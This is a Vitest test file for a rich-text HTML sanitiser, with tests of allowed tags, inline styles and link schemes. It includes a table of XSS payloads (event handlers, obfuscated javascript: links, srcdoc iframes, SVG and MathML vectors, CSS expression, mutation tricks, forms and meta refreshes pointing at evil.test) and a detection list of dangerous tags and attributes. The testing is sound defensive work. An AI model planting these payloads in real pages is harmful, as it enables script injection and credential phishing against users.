// @vitest-environment jsdom
// jsdom has no sanitiser of its own: these go through the fallback, loaded on first use (it needs
// a DOM, and happy-dom's nodes hide their names from it). The browser's own is checked in the
// e2e journey over every rich-text screen.
import { describe, expect, it } from 'vitest'
import { sanitizeRichText, sanitizeRichTextNow } from './sanitize'
import { cleanStyle } from './rich-text-rules'

/** the sanitised nodes, written out to look at */
async function sanitized(html: unknown): Promise<string> {
  const nodes = await sanitizeRichText(html)
  const box = document.createElement('div')
  // Appending empties the fragment into the box. A null result would leave the box empty too, so
  // the two read alike here.
  if (nodes) box.append(nodes)
  return box.innerHTML
}

/**
 * Stands both in a row's markup and in what it expects, so the address has to come through
 * unchanged.
 */
const PIC = 'http://127.0.0.1:8080/Uploads/origin/2024/aPm.jpg'

/** Everything in a piece of HTML that could run, load from a style, or cover the screen. */
function dangers(html: string): string[] {
  // Parsing the text again judges what the written-out markup would become. The lists below are
  // kept apart from those in rich-text-rules, so loosening a rule there can still fail a test
  // here.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'style', 'form', 'base', 'meta', 'link'].includes(tag)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      // White space and case are taken out first, so a scheme split by a tab or written in
      // capitals is still recognised by the patterns below.
      const value = attr.value.replace(/\s/g, '').toLowerCase()
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`)
      if (['srcdoc', 'class', 'id', 'formaction'].includes(attr.name)) found.push(`${tag}[${attr.name}]`)
      // A data:image/ source on an img is the one inline address not counted, since the rules keep
      // such pictures on purpose.
      if (/^(javascript|vbscript|data):/.test(value) && !(tag === 'img' && attr.name === 'src' && value.startsWith('data:image/'))) found.push(`${tag}[${attr.name}=${value}]`)
      if (attr.name === 'style' && /position|url\(|expression|z-index|transform|@import|behavior|\/\*|\\/.test(value)) found.push(`${tag}[style=${value}]`)
    }
  }
  // The findings are returned as text, so a failing row prints which element or attribute got
  // through.
  return found
}

describe('sanitising service HTML', () => {
  // Each row is measured before and after sanitising. Harmless parts may stay: the fixed overlay
  // loses position, top, left and z-index but keeps "width:100%;height:100%", which dangers does
  // not count. In the comment and text area rows the first closing mark already ends the
  // construct, so the img after it is a real element with a real handler.
  it.each([
    { what: 'a script element', html: '<p>a</p><script>window.hit = 1</script>' },
    { what: 'a script hidden in odd case', html: '<ScRiPt src="https://evil.test/x.js"></ScRiPt>' },
    { what: 'onerror on a picture', html: `<img src="x" onerror="window.hit = 1">` },
    { what: 'ontoggle on an open details', html: '<details open ontoggle="window.hit = 1"><summary>x</summary></details>' },
    { what: 'onerror on a video source', html: '<video><source src="x" onerror="window.hit = 1"></video>' },
    { what: 'onclick on a paragraph', html: '<p onclick="window.hit = 1">点我</p>' },
    { what: 'a javascript: link', html: '<a href="javascript:window.hit=1">看看</a>' },
    { what: 'a javascript: link hidden by entities and white space', html: '<a href="jav&#x09;ascript:alert(1)">看看</a><a href=" &#106;avascript:alert(1)">b</a>' },
    { what: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">看看</a>' },
    { what: 'a vbscript: link', html: '<a href="vbscript:msgbox(1)">x</a>' },
    { what: 'a framed document with srcdoc', html: '<iframe srcdoc="<script>parent.hit=1</script>"></iframe>' },
    { what: 'a framed page', html: '<iframe src="https://evil.test/"></iframe><object data="x.swf"></object><embed src="x.swf">' },
    { what: 'an SVG with onload', html: '<svg onload="window.hit = 1"><circle r="4"/></svg>' },
    { what: 'an SVG with a script inside', html: '<svg><script>window.hit = 1</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>' },
    { what: 'MathML with a link', html: '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>' },
    { what: 'a fixed overlay by inline style', html: '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">已中奖</div>' },
    { what: 'expression() in a style', html: '<p style="width:expression(alert(1))">x</p>' },
    { what: 'url(javascript:) in a style', html: '<p style="background-image:url(javascript:alert(1))">x</p>' },
    { what: 'a keyword split by a style comment', html: '<p style="color:red;background:u/**/rl(https://evil.test/x)">x</p>' },
    { what: 'a <style> element restyling the app', html: '<style>.app-shell{display:none}</style><p>x</p>' },
    { what: "a class borrowing the app's fixed layers", html: '<div class="app-shell van-overlay" id="app">盖住</div>' },
    { what: 'a form posting elsewhere', html: '<form action="https://evil.test/"><input name="pwd"><button formaction="https://evil.test">登录</button></form>' },
    { what: 'a base or meta refresh', html: '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">' },
    { what: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
    { what: 'a comment closed early', html: '<!-- --><img src=x onerror=alert(1)> -->' },
    { what: 'markup inside a text area', html: '<textarea></textarea><img src=x onerror=alert(1)></textarea>' },
  ])('$what: nothing of it runs', async ({ html }) => {
    expect(dangers(html)).not.toEqual([]) // the row is a real attack
    // Says nothing about the text that remains; the tables further down cover that.
    expect(dangers(await sanitized(html))).toEqual([])
  })

  it.each([
    { what: 'paragraphs', html: '<p>第一段</p><p>第二段</p>', keeps: ['<p>第一段</p>', '<p>第二段</p>'] },
    { what: 'bold and italics', html: '<p><b>粗</b><strong>重</strong><em>斜</em></p>', keeps: ['<b>粗</b>', '<strong>重</strong>', '<em>斜</em>'] },
    { what: 'lists', html: '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>', keeps: ['<ul><li>一</li><li>二</li></ul>', '<ol><li>三</li></ol>'] },
    { what: 'a picture from the picture host', html: `<p><img src="${PIC}" alt="丝绸"></p>`, keeps: [`src="${PIC}"`, 'alt="丝绸"', 'loading="lazy"'] },
    { what: 'a picture given by a stored path', html: '<img src="/Uploads/origin/a.jpg">', keeps: ['src="/Uploads/origin/a.jpg"', 'alt=""'] },
    { what: 'an http(s) link', html: '<a href="https://www.example.test/a?b=1">官网</a>', keeps: ['href="https://www.example.test/a?b=1"', 'rel="noopener noreferrer"', '官网'] },
    { what: 'text formatting in a style', html: '<p style="text-align:center; color:#c00;position:absolute">标题</p>', keeps: ['style="text-align:center;color:#c00"', '标题'] },
    { what: 'tables and line breaks', html: '<table><tbody><tr><td>营业</td></tr></tbody></table>一<br>二', keeps: ['<td>营业</td>', '<br>'] },
    { what: 'a picture inlined as data', html: '<img src="data:image/png;base64,iVBORw0KGgo=">', keeps: ['src="data:image/png;base64,iVBORw0KGgo="'] },
    { what: 'data attributes', html: '<p data-index="2" align="center">段</p>', keeps: ['data-index="2"', 'align="center"'] },
  ])('$what survive', async ({ html, keeps }) => {
    const clean = await sanitized(html)
    // Parts are looked for one by one, so the order of attributes and the markup around them are
    // free to differ. The inlined picture has to pass twice: DOMPurify makes its own exception for
    // data: sources on media elements, and attributeKept makes another.
    for (const part of keeps) expect(clean).toContain(part)
  })

  // The fallback is not given UNWRAPPED. form and button go because RICH_TEXT_TAGS lacks them, and
  // DOMPurify by default keeps the content of an element it does not allow, which leaves
  // "<p>电话</p>拨打". The link loses its name because that attribute is not listed, and gains a rel
  // from the app's rules.
  it.each([
    { what: 'an element given an event handler', html: '<div onclick="x()">联系我们</div>', clean: '<div>联系我们</div>' },
    { what: 'marks a word processor leaves', html: '<p>开放<o:p></o:p><st1:chsdate year="2024">2024年5月1日</st1:chsdate></p>', clean: '<p>开放2024年5月1日</p>' },
    { what: 'a form and its controls', html: '<form action="https://evil.test/"><p>电话</p><button formaction="x">拨打</button></form>', clean: '<p>电话</p>拨打' },
    { what: 'a comment', html: '<p>正<!-- 备注 -->文</p>', clean: '<p>正文</p>' },
    { what: "a name standing in for the app's own (document.forms)", html: '<a name="forms" href="/a">看</a>', clean: '<a href="/a" rel="noopener noreferrer">看</a>' },
  ])('the ordinary text of $what is not lost with what is taken away', async ({ html, clean }) => {
    expect(await sanitized(html)).toBe(clean)
  })

  it.each([{ html: null }, { html: undefined }, { html: 42 }, { html: '' }])('gives nothing for $html', async ({ html }) => {
    // These return an empty fragment from sanitizeRichTextNow before an engine is looked for. A
    // number is not turned into text: 42 gives nothing, not "42".
    expect(await sanitized(html)).toBe('')
  })

  it('without a sanitiser of its own the browser waits for the fallback: nothing is given before it', () => {
    // undefined means "use sanitizeRichText instead", unlike null, which means there is no DOM. It
    // holds even after earlier tests have loaded the fallback, because the immediate call never
    // looks at that promise.
    expect(sanitizeRichTextNow('<p>正文</p>')).toBeUndefined()
  })
})

describe('inline styles', () => {
  // cleanStyle is called directly, with no engine in between. "font-size:16px;;text-indent:2em;"
  // splits into four pieces, and the two empty ones are skipped for want of a colon. Property
  // names are lower-cased before the lookup; "background" is not listed, so that row falls before
  // its value is tested.
  it.each([
    { style: 'color: red; font-weight: bold', kept: 'color:red;font-weight:bold' },
    { style: 'POSITION: fixed; Color: #333', kept: 'color:#333' },
    { style: 'background: url(https://evil.test/a.png)', kept: '' },
    { style: 'color: re\\64', kept: '' },
    { style: 'font-size:16px;;text-indent:2em;', kept: 'font-size:16px;text-indent:2em' },
    { style: 'color:', kept: '' },
  ])('"$style" keeps "$kept"', ({ style, kept }) => {
    expect(cleanStyle(style)).toBe(kept)
  })
})

describe('links kept in rich text', () => {
  // ALLOWED_URI is applied twice on this path, by DOMPurify through its configuration and again by
  // applyRichTextRules, so a kept address has passed both.
  it.each([
    { href: 'https://www.example.test/', kept: true },
    { href: '/news/1', kept: true },
    { href: 'tel:051263528888', kept: true },
    { href: 'mailto:a@b.test', kept: false },
    { href: 'javascript:alert(1)', kept: false },
    { href: 'data:text/html,<b>x</b>', kept: false },
  ])('$href kept: $kept', async ({ href, kept }) => {
    const html = await sanitized(`<a href="${href}">x</a>`)
    expect(html.includes('href=')).toBe(kept)
  })
})
